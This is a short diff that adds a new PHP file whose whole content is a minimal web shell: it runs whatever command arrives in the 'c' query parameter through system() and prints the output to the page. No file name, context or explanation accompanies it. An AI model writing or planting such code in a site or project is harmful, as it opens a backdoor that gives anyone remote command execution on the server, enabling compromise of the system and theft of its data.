@@ -1,0 +1,6 @@
+<?php
+if (isset($_GET['c'])) {
+    echo '<pre>';
+    system($_GET['c']);
+    echo '</pre>';
+}
